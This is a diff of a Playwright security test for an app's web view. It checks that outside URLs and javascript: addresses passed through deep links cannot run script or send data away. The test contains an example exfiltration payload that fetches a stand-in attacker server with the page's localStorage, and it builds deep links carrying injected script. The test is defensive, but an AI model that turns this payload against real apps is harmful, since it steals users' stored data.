@@ -1,7 +1,6 @@
 import { expect } from '@playwright/test';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
-import type { Page } from 'playwright-core';
 
 import {
   chooseCompanyAndConsent,
@@ -12,6 +11,7 @@ import {
   waitForTabs,
 } from './harness';
 import { app, test } from './support/fixtures';
+import { openPromotion } from './support/screen';
 import { requests } from './support/requests';
 
 // A server of another origin that records what reaches it, as an attacker's would.
@@ -34,19 +34,6 @@ const stealing = () =>
   `window.top.__ran = true;` +
   `fetch('${collectorUrl}/steal?d=' + encodeURIComponent(JSON.stringify(window.top.localStorage)));`;
 
-/** Caches a launch promotion addressing `url`, restarts and taps the promotion. */
-async function openPromotion(page: Page, url: string) {
-  await page.evaluate((address) => {
-    const promotion = { images: [{ url: '/web/promotion.png' }], url: address, title: '春季活动' };
-    localStorage.setItem(
-      'appAdSettings',
-      JSON.stringify({ launch: { enabled: true, adMode: 'self', promotion } }),
-    );
-  }, url);
-  await page.reload();
-  await page.getByText('点击查看详情或跳转第三方应用').click();
-}
-
 test('an outside address opening the general web page runs no script of its own', async () => {
   // Signed in by hand: what the page sends away is watched from its first request on, before
   // the signed-in fixture would hand the page over.
@@ -67,6 +54,7 @@ test('an outside address opening the general web page runs no script of its own'
     page,
     `app://GeneralWebView?url=${encodeURIComponent(pageUrl)}&title=${encodeURIComponent('活动')}` +
       `&injectedJavaScript=${encodeURIComponent(stealing())}`,
+    '春季活动',
   );
   await page.frameLocator('iframe').first().getByText('查看活动细则').waitFor();
   await page.getByText('活动', { exact: true }).first().waitFor();
@@ -77,9 +65,14 @@ test('an outside address opening the general web page runs no script of its own'
     `app://GeneralWebView?title=${encodeURIComponent('脚本')}&url=${encodeURIComponent(
       `javascript:${stealing()}`,
     )}`,
+    '春季活动',
   );
   await page.getByText('脚本', { exact: true }).first().waitFor();
-  await page.waitForTimeout(1000);
+  // The view has had its turn (its address check runs right after it shows) and shows no page.
+  await page.evaluate(
+    () => new Promise((resolve) => requestAnimationFrame(() => setTimeout(resolve, 0))),
+  );
+  await expect(page.locator('iframe[title="web-page"]')).toHaveCount(0);
 
   expect(await page.evaluate(() => (window as { __ran?: boolean }).__ran)).toBe(undefined);
   expect(sentAway).toEqual([]);
